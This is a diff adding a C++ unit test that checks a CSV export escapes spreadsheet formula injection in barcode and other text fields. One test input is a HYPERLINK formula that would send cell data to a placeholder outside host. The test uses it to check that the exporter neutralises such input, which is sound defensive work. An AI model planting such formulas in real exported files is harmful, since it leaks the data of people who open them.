@@ -52,6 +52,35 @@ TEST(Csv, WritesTheHeaderAndOneLinePerRecord) {
             ",,0,,,0,0,0,0,,\n");
 }
 
+TEST(Csv, TextsASpreadsheetWouldRunAreDefusedAndNumbersStayNumbers) {
+  struct Case {
+    std::string barcode, field;
+  } cases[] = {
+      {R"x(=HYPERLINK("http://x/?"&D3,"open"))x", R"x("'=HYPERLINK(""http://x/?""&D3,""open"")")x"},
+      {"=1+2", "'=1+2"},
+      {"+7 900", "'+7 900"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\t=1", "'\t=1"},
+      {"\r=1", "\"'\r=1\""},
+      {"4600000000017", "4600000000017"},
+      {"a=b", "a=b"},
+      {" =1", "\" =1\""},
+      {"'quoted", "'quoted"},
+      {"", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.barcode);
+    std::string out;
+    record::AppendCsvRow(out, mesure::Mesure{.ID = 2, .Barcode = c.barcode, .Weight = -5, .Long = -1});
+    EXPECT_EQ(out, ",,2," + c.field + ",,-5,-1,0,0,,\n");
+  }
+  // Every text column is guarded, the header is not.
+  std::string out;
+  record::AppendCsvRow(out, mesure::Mesure{.MesureTime = "-1", .Photo = "@p", .IntegrationComplited = "+OK"});
+  EXPECT_EQ(out, ",,0,,'-1,0,0,0,0,'@p,'+OK\n");
+}
+
 TEST(Validate, RulesOfEachKind) {
   struct Case {
     const char* rules;
